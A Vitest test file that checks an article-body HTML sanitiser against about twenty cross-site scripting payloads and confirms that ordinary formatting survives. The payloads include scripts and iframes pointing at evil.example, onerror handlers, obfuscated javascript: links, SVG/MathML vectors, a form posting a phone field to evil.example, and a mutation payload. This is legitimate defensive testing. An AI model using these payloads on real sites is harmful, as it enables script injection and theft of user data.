// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { testPhone } from '../../testing/phone';
import { articleMembers } from './members';
import { createArticleSanitizer } from '../../ui/sanitize';
import { articleViewScreen, CONTENT_ID } from './view-screen';

/** Shows a body on a view screen, as the service would send it. */
async function shown(content: string): Promise<HTMLElement> {
  const phone = testPhone();
  phone.reply('P01010201', { res: true, data: { title: 't', pubdate: 'd', content } });
  const screen = await phone.open(articleViewScreen(articleMembers.help), 'pages/help/View', { cid: '1' });
  const [article] = screen.articles(CONTENT_ID);
  if (!article) throw new Error('no article is shown');
  return article.bodyEl;
}

const ACTIVE = 'script, iframe, frame, frameset, object, embed, svg, math, style, link, meta, base, form, input, button, textarea';

/**
 * Checks tag names first, then every attribute of every element that is left. An empty body
 * passes, so a separate case proves that ordinary formatting survives.
 */
function assertInert(body: HTMLElement): void {
  expect(body.querySelectorAll(ACTIVE)).toHaveLength(0);
  for (const element of body.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      expect(name).not.toMatch(/^on/i);
      // Only attributes that load, link or submit are tested for their scheme. Markup inside a
      // `title` is plain text and may stay.
      if (/^(href|src|action|formaction|xlink:href)$/i.test(name)) {
        // Browsers skip tabs and line breaks inside an address and blanks before it, so characters
        // up to the space are dropped before matching: "  jav", a tab and "ascript:alert(1)"
        // become "javascript:alert(1)".
        expect([...value].filter((c) => c > ' ').join('')).not.toMatch(/^(javascript|vbscript|data:text\/html)/i);
      }
    }
  }
}

describe('an article body from the service', () => {
  it.each([
    ['a script tag', '<p>a</p><script>window.pwned = 1</script>'],
    ['a script in capitals', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
    ['an onerror picture', '<img src="x" onerror="window.pwned = 1">'],
    ['an onerror picture in capitals', '<IMG SRC=x ONERROR=alert(1)>'],
    ['event handlers on text', '<p onclick="alert(1)" onmouseover="alert(2)">点我</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">领取</a>'],
    ['an obfuscated javascript: link', '<a href="  jav&#x09;ascript:alert(1)">领取</a>'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['a srcdoc iframe', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
    ['an object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['an SVG with a script', '<svg><script>alert(1)</script></svg>'],
    ['an SVG onload', '<svg onload="alert(1)"><circle r="1"/></svg>'],
    ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['MathML', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['a style sheet', '<style>body { display: none }</style><p>a</p>'],
    ['a form posting elsewhere', '<form action="https://evil.example/"><input name="phone"><button>提交</button></form>'],
    ['a meta refresh and base', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">'],
    ['a picture tag inside an attribute', '<a title="<img src=x onerror=alert(1)>" href="https://ok.example/">a</a>'],
    ['a broken-up tag', '<img src="x" <script>alert(1)</script>>'],
    ['a mutation payload', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ])('is inert with %s', async (_name, content) => {
    // Each body takes the whole path of the screen, picture renaming included, so the check covers
    // the nodes as drawn and not the sanitiser's result alone.
    assertInert(await shown(content));
  });

  it('keeps text, headings, lists, tables, links and pictures', async () => {
    const body = await shown(
      '<h2>标题</h2><p>段落<strong>加粗</strong><em>强调</em></p><ul><li>一</li></ul><ol><li>二</li></ol>' +
        '<table><thead><tr><th>状态</th></tr></thead><tbody><tr><td>已到达</td></tr></tbody></table>' +
        '<a href="https://orvane.example/help">链接</a><blockquote>引用</blockquote><img src="/res/articles/a.png" alt="图">' +
        '<p style="text-align:right">落款</p>',
    );
    // The selector is also passed as the message of `expect`, so a failure names the element that
    // was lost.
    for (const tag of ['h2', 'strong', 'em', 'ul li', 'ol li', 'table th', 'table td', 'blockquote', 'img']) {
      expect(body.querySelector(tag), tag).not.toBeNull();
    }
    const link = body.querySelector('a') as HTMLAnchorElement;
    // The input link carries neither target nor rel; both come from the hook that runs after the
    // attributes are sanitised.
    expect([link.getAttribute('href'), link.target, link.rel]).toEqual(['https://orvane.example/help', '_blank', 'noopener noreferrer']);
    // A style attribute on an element is kept, although a style element is removed.
    expect((body.querySelector('p[style]') as HTMLElement).style.textAlign).toBe('right');
    expect(body.querySelector('img')?.getAttribute('alt')).toBe('图');
  });

  it('shows a body as plain text in a document without a window', () => {
    const detached = document.implementation.createHTMLDocument('');
    // `defineProperty` returns the same document, now with a null view of its own, which takes the
    // sanitiser down its plain-text branch.
    const bare = Object.defineProperty(detached, 'defaultView', { value: null });
    const fragment = createArticleSanitizer(bare)('<img src=x onerror=alert(1)>');
    expect(fragment.childNodes).toHaveLength(1);
    // Node type 3 is a text node: the markup stayed as characters. Parsed, it would have given an
    // element, type 1.
    expect(fragment.firstChild?.nodeType).toBe(3);
  });
});
